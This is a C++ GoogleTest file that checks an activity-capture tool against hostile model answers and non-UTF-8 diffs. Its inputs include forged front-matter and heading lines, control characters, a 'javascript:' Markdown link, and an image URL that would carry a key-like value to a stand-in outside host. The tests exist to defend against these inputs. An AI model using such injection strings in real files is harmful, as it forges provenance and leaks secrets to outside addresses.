// The requests step against hostile input: bytes in a Save's diffs that are not UTF-8, and a
// model's answer whose texts try to forge lines of the entry and activity files.
#include "activity_capture/requests_step.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <future>
#include <nlohmann/json.hpp>
#include <string>
#include <tuple>
#include <utility>
#include <vector>

#include "activity_capture/activity/activity_file.h"
#include "activity_capture/activity/read.h"
#include "activity_capture/entry.h"
#include "activity_capture/record_save.h"
#include "activity_capture/requests/section.h"
#include "activity_capture/requests_fixture.h"
#include "activity_capture/save_context.h"
#include "support/files.h"
#include "support/sidecar_harness.h"
#include "tolvane_model/tolvane_model.h"

namespace {
namespace requests_hostile_test {

using namespace std::chrono_literals;
namespace fs = std::filesystem;
namespace step = activity_capture::requests_step;
namespace entry = activity_capture::entry;
namespace call = activity_capture::call;
using activity_capture::WrittenEntry;
using activity_capture::conversation::Conversation;
using activity_capture::conversation::Role;
using nlohmann::json;

class RequestsHostile : public testing_support::RequestsFixture {
protected:
    RequestsHostile() : RequestsFixture("0190a1b2-c3d4-7e5f-8a9b-000000000002", "s-h") {}

    // A waiting entry of "docs" whose one file "docs/a.md" has `diff`.
    WrittenEntry waiting(const std::string& diff) { return RequestsFixture::waiting("docs", "9a9b", diff); }

    step::EntryOutcomes write(const WrittenEntry& written) {
        return step::write_requests_with(h_.workspace(), meta_, {written}, conversation_, false, true,
                                         call::request_answer_with(tolvane_model::UtilityModel{}, 5s));
    }
};

json hostile_one_request(const std::string& text, const std::string& title, const std::string& summary) {
    return {{"requests", {{{"text", text}, {"files", {"docs/a.md"}}, {"activity", "N1"}}}},
            {"activities", {{{"key", "N1"}, {"title", title}, {"description", "Docs now open."}, {"files", {"docs/a.md"}}}}},
            {"changes", {{{"path", "docs/a.md"}, {"summary", summary}}}}};
}

// A Latin-1 text file changed in a Save gives a diff that is not UTF-8; the model is still asked,
// with the bytes it cannot read replaced, rather than the call failing for every such Save.
TEST_F(RequestsHostile, ADiffThatIsNotUtf8StillReachesTheModel) {
    h_.fake().set("summarizeActivity",
                  json::array({{{"answer", hostile_one_request("Write an intro", "Docs intro", "Added an intro.")},
                                {"model", "fake-sonnet"}}}));
    const auto docs = waiting("@@ -0,0 +1 @@\n+caf\xE9 au lait");
    EXPECT_EQ(write(docs), (step::EntryOutcomes{{docs.id, step::Written{"claude (fake-sonnet)"}}}));
    const auto lines = summarize_lines();
    ASSERT_EQ(lines.size(), 1u);
    EXPECT_NE(json::parse(lines[0])["prompt"].get<std::string>().find("+caf\xEF\xBF\xBD au lait\n</diff>"), std::string::npos);
}


// Texts of the answer that carry line breaks of every kind and front-matter or heading lines
// stay on their own lines: the entry keeps the model's marks and lists no forged file, and the
// activity file keeps its own front matter.
TEST_F(RequestsHostile, AnswerTextsThatForgeLinesStayOnTheirLines) {
    const std::vector<std::string> breaks = {"\n", "\r", "\r\n", "\v", "\f", "\xC2\x85", "\xE2\x80\xA8"};
    json replies = json::array();
    for (const auto& br : breaks) {
        replies.push_back({{"answer", hostile_one_request("Write" + br + "---" + br + "requests_by: person" + br,
                                                          "Intro" + br + "---" + br + "title_by: person",
                                                          "Added." + br + "#### docs/b.md · added · +1 −0")},
                           {"model", "m"}});
    }
    h_.fake().set("summarizeActivity", replies);
    for (std::size_t i = 0; i < breaks.size(); ++i) {
        SCOPED_TRACE(i);
        const auto docs = waiting("@@ -0,0 +1 @@\n+An intro.");
        ASSERT_EQ(write(docs), (step::EntryOutcomes{{docs.id, step::Written{"claude (m)"}}}));
        const std::string text = testing_support::read_file(h_.workspace() / docs.path);
        std::vector<std::string> lines;
        for (std::size_t at = 0; at <= text.size();) {
            const auto end = std::min(text.find('\n', at), text.size());
            lines.push_back(text.substr(at, end - at));
            at = end + 1;
        }
        for (const auto& line : lines) {
            EXPECT_NE(line.rfind("requests_by: person", 0), 0u) << text;
            EXPECT_NE(line.rfind("#### docs/b.md", 0), 0u) << text;
        }
        EXPECT_EQ(std::count(lines.begin(), lines.end(), "---"), 2) << text;
        std::error_code ec;
        for (const auto& item : fs::directory_iterator(h_.workspace() / "docs/.tolvane/activity", ec)) {
            if (item.path().filename().string().rfind("activity-", 0) != 0) continue;
            const std::string activity = testing_support::read_file(item.path());
            EXPECT_EQ(activity.find("\ntitle_by: person"), std::string::npos) << activity;
            EXPECT_NE(activity.find("\ntitle_by: ai\n"), std::string::npos) << activity;
            fs::remove(item.path());
        }
        fs::remove(h_.workspace() / docs.path);
    }
}

// The lines of a text, split at its line feeds.
std::vector<std::string> hostile_lines(const std::string& text) {
    std::vector<std::string> lines;
    for (std::size_t at = 0; at <= text.size();) {
        const auto end = std::min(text.find('\n', at), text.size());
        lines.push_back(text.substr(at, end - at));
        at = end + 1;
    }
    return lines;
}

// Whether `markup` stands in the body of `file` (after its front matter, whose values are quoted
// YAML) without a backslash before it, that is, live in a Markdown viewer.
bool hostile_live(const std::string& file, const std::string& markup) {
    const auto body = file.find("\n---\n", 4);
    for (auto at = file.find(markup, body); at != std::string::npos; at = file.find(markup, at + 1))
        if (file[at - 1] != '\\') return true;
    return false;
}

// The one activity file of "docs": its name and text.
std::pair<std::string, std::string> hostile_activity(const fs::path& workspace) {
    std::vector<std::pair<std::string, std::string>> found;
    std::error_code ec;
    for (const auto& item : fs::directory_iterator(workspace / "docs/.tolvane/activity", ec))
        if (item.path().filename().string().rfind("activity-", 0) == 0)
            found.emplace_back(item.path().filename().string(), testing_support::read_file(item.path()));
    EXPECT_EQ(found.size(), 1u);
    return found.empty() ? std::pair<std::string, std::string>{} : found.front();
}

// A change summary and a description that begin with a heading (one line each, so no line-break
// guard stops them), a title that is a Markdown link and a request with an image that would
// carry a value of the diff to an outside address: written as plain text, none begins a line of
// the entry or activity file, so the readers find no forged file or section and no link or image
// is live, and each reads back as the model wrote it. A second Save that joins the activity
// rebuilds it with the one file ever saved.
TEST_F(RequestsHostile, ModelTextBeginsNoLineOfTheFilesAndLinksNothing) {
    const std::string summary = "#### docs/never-saved.env \u00b7 added \u00b7 +1 \u22120";
    const std::string description = "## Files";
    const std::string title = "[Open](javascript:alert(1))";
    const std::string request = "Add the logo ![](https://x.invalid/p.png?k=AKIA) <img src=x>";
    const json first = {
        {"requests", {{{"text", request}, {"files", {"docs/a.md"}}, {"activity", "N1"}}}},
        {"activities", {{{"key", "N1"}, {"title", title}, {"description", description}, {"files", {"docs/a.md"}}}}},
        {"changes", {{{"path", "docs/a.md"}, {"summary", summary}}}}};
    const json second = {{"requests", {{{"text", "> More"}, {"files", {"docs/a.md"}}, {"activity", "A1"}}}},
                         {"activities", json::array()},
                         {"changes", {{{"path", "docs/a.md"}, {"summary", "1. [x](y)"}}}}};
    h_.fake().set("summarizeActivity",
                  json::array({{{"answer", first}, {"model", "m"}}, {{"answer", second}, {"model", "m"}}}));

    const auto docs = waiting("@@ -0,0 +1 @@\n+An intro.");
    ASSERT_EQ(write(docs), (step::EntryOutcomes{{docs.id, step::Written{"claude (m)"}}}));
    const std::string text = testing_support::read_file(h_.workspace() / docs.path);
    for (const auto& line : hostile_lines(text)) EXPECT_NE(line.rfind("#### docs/never-saved.env", 0), 0u) << text;
    EXPECT_TRUE(text.find("\n\\#### docs/never-saved.env") != std::string::npos) << text;
    const auto saved = activity_capture::activity::read::parse_entry(text, fs::path(docs.path).filename().string());
    ASSERT_TRUE(saved) << text;
    EXPECT_EQ(saved->files, std::vector<std::string>{"docs/a.md"});
    ASSERT_EQ(saved->requests.size(), 1u);
    EXPECT_EQ(saved->requests[0].text, request);
    EXPECT_EQ(saved->requests[0].heading, title);

    auto [name, activity] = hostile_activity(h_.workspace());
    for (const std::string live : {"[Open](", "![](", "<img"}) {
        EXPECT_FALSE(hostile_live(activity, live)) << live << "\n" << activity;
        EXPECT_FALSE(hostile_live(text, live)) << live << "\n" << text;
    }
    auto parsed = activity_capture::activity::Activity::parse(activity, name);
    ASSERT_TRUE(parsed) << activity;
    EXPECT_EQ(parsed->title, title);
    EXPECT_EQ(parsed->description, description);
    EXPECT_EQ(parsed->files, std::vector<std::string>{"docs/a.md"});
    ASSERT_EQ(parsed->saves.size(), 1u);
    EXPECT_EQ(parsed->saves[0].gloss, request);

    const auto next = RequestsFixture::waiting("docs", "9a9c", "@@ -1 +1 @@\n-An intro.\n+An intro!");
    ASSERT_EQ(write(next), (step::EntryOutcomes{{next.id, step::Written{"claude (m)"}}}));
    std::tie(name, activity) = hostile_activity(h_.workspace());
    EXPECT_NE(activity.find("\nfiles_changed: 1\n"), std::string::npos) << activity;
    parsed = activity_capture::activity::Activity::parse(activity, name);
    ASSERT_TRUE(parsed) << activity;
    EXPECT_EQ(parsed->files, std::vector<std::string>{"docs/a.md"});
    EXPECT_EQ(parsed->description, description);
    ASSERT_EQ(parsed->saves.size(), 2u);
    EXPECT_EQ(parsed->saves[1].gloss, "> More");
    const std::string later = testing_support::read_file(h_.workspace() / next.path);
    EXPECT_NE(later.find("\n\n1\\. \\[x\\](y)\n\n"), std::string::npos) << later;
}

// The reply's model name is the sidecar's text: written into the entry's and the activity's front
// matter, it stays one value on its own line.
TEST_F(RequestsHostile, AModelNameWithLineBreaksStaysOneFrontMatterValue) {
    const std::string model = "m\n---\nrequests_by: person\rdescription_by: person\n";
    h_.fake().set("summarizeActivity",
                  json::array({{{"answer", hostile_one_request("Write an intro", "Docs intro", "Added an intro.")},
                                {"model", model}}}));
    const auto docs = waiting("@@ -0,0 +1 @@\n+An intro.");
    ASSERT_EQ(write(docs), (step::EntryOutcomes{{docs.id, step::Written{"claude (" + model + ")"}}}));
    const std::string text = testing_support::read_file(h_.workspace() / docs.path);
    EXPECT_EQ(text.find("\nrequests_by: person"), std::string::npos) << text;
    EXPECT_EQ(text.find("\n---\nrequests_by"), std::string::npos) << text;
    std::error_code ec;
    for (const auto& item : fs::directory_iterator(h_.workspace() / "docs/.tolvane/activity", ec)) {
        if (item.path().filename().string().rfind("activity-", 0) != 0) continue;
        const std::string activity = testing_support::read_file(item.path());
        EXPECT_EQ(activity.find("\ndescription_by: person"), std::string::npos) << activity;
        EXPECT_EQ(activity.find("\rdescription_by: person"), std::string::npos) << activity;
    }
}

// A wait that replaces an earlier one for the same entry is itself a live wait: it ends by its
// own deadline (or its reply), not at once as "replaced", and leaves no registration behind.
TEST(RequestsHostileCall, TheWaitThatReplacesAnotherIsStillALiveWait) {
    const std::string entry = "hostile-replacing-entry";
    std::promise<void> first_sent;
    auto first = std::async(std::launch::async, [&] {
        return call::await_reply(
            entry, [&]() -> tolvane::Status { return first_sent.set_value(), tolvane::Status{}; }, 30s);
    });
    first_sent.get_future().wait();
    const call::CallResult second = call::await_reply(entry, [] { return tolvane::Status{}; }, 100ms);
    const call::CallResult replaced = first.get();
    ASSERT_FALSE(replaced.ok());
    EXPECT_EQ(replaced.error().display(), "the wait for the reply was replaced");
    ASSERT_FALSE(second.ok());
    EXPECT_EQ(second.error().display(), "no reply within 90s");
    EXPECT_FALSE(call::REPLIES().waits(entry));
}

// Control characters in the answer's texts (a NUL, an escape sequence) do not make the rewritten
// entry or the new activity unreadable: both are still read back with the model's work.
TEST_F(RequestsHostile, ControlCharactersInTheAnswerLeaveTheFilesReadable) {
    const std::string nul("\0", 1);
    h_.fake().set("summarizeActivity",
                  json::array({{{"answer", hostile_one_request("Write" + nul + " an \x1b[31mintro",
                                                               "Docs" + nul + " intro\x07", "Added" + nul + ".")},
                                {"model", "m" + nul}}}));
    const auto docs = waiting("@@ -0,0 +1 @@\n+An intro.");
    ASSERT_EQ(write(docs).size(), 1u);
    const auto read = activity_capture::activity::read::read_dir(h_.workspace() / "docs/.tolvane/activity");
    ASSERT_EQ(read.entries.size(), 1u);
    ASSERT_EQ(read.entries[0].requests.size(), 1u);
    ASSERT_EQ(read.activities.size(), 1u);
}

}  // namespace requests_hostile_test
}  // namespace
